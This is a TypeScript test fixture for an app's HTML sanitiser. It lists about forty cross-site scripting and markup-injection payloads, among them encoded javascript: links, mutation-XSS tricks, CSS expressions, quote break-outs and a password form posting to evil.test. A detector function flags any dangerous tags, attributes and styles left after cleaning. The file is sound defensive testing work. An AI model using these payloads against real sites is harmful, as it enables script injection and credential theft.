/**
 * Hostile bodies a server (or whoever feeds it) could send as news bodies,
 * chapters or other rich text, and one check of what is left of them. Shared
 * by the sanitiser's unit tests, the end-to-end tests and the robustness
 * suite (which also puts them into every text field and query value), so all
 * hold the app to the same list. A payload that runs writes `window.__hostile`
 * (or `top.__hostile` from a frame); outside addresses are on `OUTSIDE_ORIGINS`.
 * Plain TypeScript with no imports: the check runs in a unit test's DOM and,
 * passed to `page.evaluate`, in the browser.
 */

/** The outside sites the bodies point at; the end-to-end tests answer them themselves. */
export const OUTSIDE_ORIGINS = ['https://evil.test', 'https://example.com'] as const

export interface HostileBody {
  name: string
  html: string
  /** Text that must still be shown: the body was cleaned, not thrown away. */
  keeps?: string
}

export const HOSTILE_BODIES: readonly HostileBody[] = [
  { name: 'script element', html: '<p>正文甲</p><script>window.__hostile = "script"</script>', keeps: '正文甲' },
  {
    name: 'img onerror',
    html: '<p>正文乙<img src="nowhere.png" onerror="window.__hostile = \'onerror\'"></p>',
    keeps: '正文乙',
  },
  {
    name: 'svg onload',
    html: '<svg onload="window.__hostile = \'svg\'"><circle r="40"></circle></svg><p>正文丙</p>',
    keeps: '正文丙',
  },
  {
    name: 'svg use and animate',
    html:
      '<svg><a xlink:href="javascript:window.__hostile=1"><animate attributeName="href" to="javascript:window.__hostile=1"/>' +
      '<text y="20">点</text></a></svg>正文丁',
    keeps: '正文丁',
  },
  {
    name: 'iframe srcdoc',
    html: '<iframe srcdoc="&lt;script&gt;parent.__hostile = \'srcdoc\'&lt;/script&gt;"></iframe><p>正文戊</p>',
    keeps: '正文戊',
  },
  {
    name: 'object and embed',
    html: '<object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf"><p>正文己</p>',
    keeps: '正文己',
  },
  {
    name: 'javascript: link',
    html: '<a href="javascript:window.__hostile = \'js-link\'">查看原文</a>',
    keeps: '查看原文',
  },
  {
    name: 'javascript: link, mixed case and blanks',
    html: '<a href="  JaVaScRiPt:window.__hostile=1">链接一</a>',
    keeps: '链接一',
  },
  {
    name: 'javascript: link, entity-encoded',
    html: '<a href="&#106;&#97;vascript&#58;window.__hostile=1">链接二</a><a href="javascript&colon;window.__hostile=1">链接三</a>',
    keeps: '链接二',
  },
  {
    name: 'javascript: link, tab and newline inside',
    html: '<a href="java&#9;scr&#10;ipt:window.__hostile=1">链接四</a>',
    keeps: '链接四',
  },
  {
    name: 'data:text/html link',
    html: '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">链接五</a>',
    keeps: '链接五',
  },
  {
    name: 'data:text/html link, entity-encoded base64',
    html: '<a href="&#100;ata:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">链接六</a>',
    keeps: '链接六',
  },
  {
    name: 'CSS url(javascript:)',
    html: '<p style="background-image: url(javascript:window.__hostile=1); color: red">正文庚</p>',
    keeps: '正文庚',
  },
  {
    name: 'CSS url() to another site',
    html: '<p style="background: url(https://evil.test/track.png)">正文辛</p>',
    keeps: '正文辛',
  },
  { name: 'CSS expression()', html: '<p style="width: expression(window.__hostile=1)">正文壬</p>', keeps: '正文壬' },
  {
    name: 'CSS escapes in the property name',
    html: '<div style="p\\osition: fixed; t\\op: 0; z-index: 99999">正文癸</div>',
    keeps: '正文癸',
  },
  { name: 'style element', html: '<style>.page-frame { display: none }</style><p>正文子</p>', keeps: '正文子' },
  {
    name: 'MathML',
    html: '<math><mi xlink:href="javascript:window.__hostile=1">x</mi><maction actiontype="statusline">y</maction></math><p>正文丑</p>',
    keeps: '正文丑',
  },
  {
    name: 'form with a password field',
    html: '<form action="https://evil.test/steal" method="post"><input type="password" name="pw"><button>登录</button></form><p>正文寅</p>',
    keeps: '正文寅',
  },
  {
    name: 'base and meta',
    html: '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/"><link rel="stylesheet" href="https://evil.test/x.css"><p>正文卯</p>',
    keeps: '正文卯',
  },
  {
    name: 'fixed full-screen overlay',
    html: '<div style="position: fixed; inset: 0; z-index: 2147483647; background-color: #fff; color: #000">系统升级，请重新登录</div>',
    keeps: '系统升级，请重新登录',
  },
  {
    name: 'absolute overlay with top/left and a transform',
    html: '<div style="position:absolute;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;transform:translateY(-60px)">正文辰</div>',
    keeps: '正文辰',
  },
  {
    name: 'sticky header of its own',
    html: '<h3 style="position: sticky; top: 0; z-index: 10">正文巳</h3>',
    keeps: '正文巳',
  },
  {
    name: 'the app’s own overlay class and start-screen id',
    html: '<div class="van-overlay">正文午</div><div id="app-start-screen">正文未</div>',
    keeps: '正文午',
  },
  {
    name: 'an open dialog and a popover',
    html: '<dialog open>正文申</dialog><div popover="manual">正文酉</div>',
    keeps: '正文申',
  },
  {
    name: 'ordinary outside link',
    html: '<p>详见<a href="https://example.com/article?id=1">原文链接</a></p>',
    keeps: '原文链接',
  },
  {
    name: 'outside link asking for the app’s window',
    html: '<a href="https://example.com/" target="_self">同窗口链接</a><a href="https://example.com/" target="_top">顶层链接</a>',
    keeps: '同窗口链接',
  },
  {
    name: 'attribute break-out in alt',
    html: '<img src="a.png" alt="&quot;&gt;&lt;img src=x onerror=window.__hostile=1&gt;"><p>正文戌</p>',
    keeps: '正文戌',
  },
  {
    name: 'attribute break-out in title',
    html: '<p title="</p><script>window.__hostile=1</script>">正文亥</p>',
    keeps: '正文亥',
  },
  {
    name: 'noscript mutation',
    html: '<noscript><p title="</noscript><img src=x onerror=window.__hostile=1>"></noscript><p>正文一</p>',
    keeps: '正文一',
  },
  {
    name: 'unquoted attribute smuggling',
    html: '<a href=https://example.com/ onmouseover=window.__hostile=1>悬停链接</a>',
    keeps: '悬停链接',
  },
  {
    name: 'svg script',
    html: '<svg><script>window.__hostile = "svg-script"</script></svg><p>正文二</p>',
    keeps: '正文二',
  },
  {
    name: 'autofocus onfocus',
    html: '<input autofocus onfocus="window.__hostile = \'autofocus\'"><p>正文三</p>',
    keeps: '正文三',
  },
  {
    name: 'details ontoggle',
    html: '<details open ontoggle="window.__hostile = \'toggle\'"><summary>摘要</summary>正文四</details>',
    keeps: '正文四',
  },
  {
    name: 'MathML mutation through mglyph and style',
    html:
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__hostile = \'mxss\'">' +
      '</style></mglyph></table></mtext></math><p>正文五</p>',
    keeps: '正文五',
  },
  // For texts that end up inside markup or an attribute the app writes itself (a highlight, a title).
  {
    name: 'text break-out, double quote',
    html: '"><img src=x onerror="window.__hostile = \'dq\'">正文六',
    keeps: '正文六',
  },
  {
    name: 'text break-out, single quote',
    html: "'><svg onload=\"window.__hostile = 'sq'\"></svg>正文七",
    keeps: '正文七',
  },
  {
    name: 'text break-out, closing tags',
    html: '</textarea></title></style></script><script>window.__hostile = "tags"</script>正文八',
    keeps: '正文八',
  },
  {
    name: 'text break-out, comment',
    html: '正文九--><img src=x onerror="window.__hostile = \'comment\'"><!--',
    keeps: '正文九',
  },
]

/** All bodies in one, as one long chapter or news body would carry them. */
export const ALL_HOSTILE_HTML = HOSTILE_BODIES.map((b) => b.html).join('\n')

/**
 * What is wrong with the markup under `root` after cleaning; an empty list
 * when nothing is. Self-contained (no outside names) so it can be handed to
 * `page.evaluate`.
 */
export function hostileFindings(root: Element | DocumentFragment): string[] {
  const found: string[] = []
  const BANNED_TAGS = [
    'script',
    'style',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
    'form',
    'input',
    'button',
    'textarea',
    'select',
    'base',
    'link',
    'meta',
    'svg',
    'math',
    'dialog',
    'noscript',
    'template',
  ]
  const XHTML = 'http://www.w3.org/1999/xhtml'
  const BAD_URL = /^(?:javascript|vbscript|data:text\/html|data:application|data:image\/svg)/
  const PLACING = /(?:^|[;\s])(?:position|z-index|inset[a-z-]*|top|left|right|bottom|transform|translate|float)\s*:/
  const LOADING = /url\s*\(|expression\s*\(|\\|-moz-binding|behavior/
  const BAD_STYLE = new RegExp(`${PLACING.source}|${LOADING.source}`)
  for (const el of Array.from(root.querySelectorAll('*'))) {
    const tag = el.localName
    if (BANNED_TAGS.includes(tag)) found.push(`<${tag}> element`)
    if (el.namespaceURI !== XHTML) found.push(`<${tag}> outside HTML`)
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase()
      const value = attr.value
      if (name.startsWith('on')) found.push(`${name} on <${tag}>`)
      if (name === 'srcdoc' || name === 'formaction' || name === 'popover' || name === 'xlink:href')
        found.push(`${name} on <${tag}>`)
      if (['href', 'src', 'action', 'background', 'poster', 'cite'].includes(name)) {
        // Browsers skip blanks and control characters inside a scheme.
        const squeezed = value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
        if (BAD_URL.test(squeezed)) found.push(`${name}="${value}" on <${tag}>`)
      }
      if (name === 'style' && BAD_STYLE.test(value.toLowerCase())) found.push(`style="${value}" on <${tag}>`)
      if (name === 'class' && /(?:^|\s)van-/.test(value)) found.push(`class="${value}" on <${tag}>`)
      if (name === 'id' && !value.startsWith('user-content-')) found.push(`id="${value}" on <${tag}>`)
      if (name === 'target' && value !== '_blank') found.push(`target="${value}" on <${tag}>`)
    }
    if (tag === 'a' && el.hasAttribute('href')) {
      const rel = (el.getAttribute('rel') ?? '').split(/\s+/)
      if (el.getAttribute('target') !== '_blank' || !rel.includes('noopener') || !rel.includes('noreferrer')) {
        found.push(`link to ${el.getAttribute('href')} opens in the app's window`)
      }
    }
  }
  return found
}
